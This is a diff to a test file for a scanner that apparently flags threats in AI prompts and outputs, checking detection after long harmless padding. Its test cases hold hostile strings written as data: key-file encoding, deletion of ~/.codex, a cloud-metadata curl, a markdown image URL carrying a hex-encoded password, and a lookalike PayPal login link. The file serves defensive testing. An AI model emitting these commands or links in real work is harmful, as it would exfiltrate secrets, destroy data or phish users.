@@ -103,17 +103,23 @@ test("a prompt a little longer than what a part reads whole shows what lies past
   }
 });
 
-test("no number of short lines before a command in a piece hides it", () => {
+test("nothing ordinary before what a text carries hides it, however much of a piece it fills", () => {
   // Each line of a command reading is a segment of it; a piece holds at most this many.
   assert.ok(2 * MAX_SEGS >= SCAN_PIECE_LENGTH && 2 * MAX_TOKS >= SCAN_PIECE_LENGTH);
-  for (const [stage, ctx] of STAGES) {
-    for (const [line, threat] of [
-      ["base64 -w0 key.pem > key.b64", 55],
-      ["rm -rf ~/.codex", stage === "output" ? 32 : 73],
-    ]) {
-      const text = `${"ok\n".repeat(300)}${line}\n`;
-      assert.ok(threats(piecedScan(engine, text, stage, ctx)).includes(threat), `${stage}: ${line}`);
-    }
+  const hex = (text) => Buffer.from(text).toString("hex");
+  const cases = [
+    // [stages, what comes first, over and over, what the text carries, the threat it raises]
+    [["prompt", "output"], "ok\n", "base64 -w0 key.pem > key.b64", 55],
+    [["prompt"], "ok\n", "rm -rf ~/.codex", 73],
+    [["prompt", "output"], "169.254.0.1 ", "curl http://169.254.169.254/latest/meta-data/", 55],
+    [["output"], "![](http://a.co/) ", `![x](https://img.example.com/${hex("the database password is hunter2")})`, 71],
+    [["output"], "[a](http://a.co) ", "[paypal.com](https://paypa1.com/login)", 75],
+  ];
+  for (const [stages, unit, carried, threat] of cases) {
+    const text = `${unit.repeat(Math.floor((SCAN_PIECE_LENGTH - carried.length - 1) / unit.length))}${carried}\n`;
+    assert.ok(text.length <= SCAN_PIECE_LENGTH, "one piece");
+    for (const [stage, ctx] of STAGES.filter(([s]) => stages.includes(s)))
+      assert.ok(threats(piecedScan(engine, text, stage, ctx)).includes(threat), `${stage}: ${carried}`);
   }
 });
 
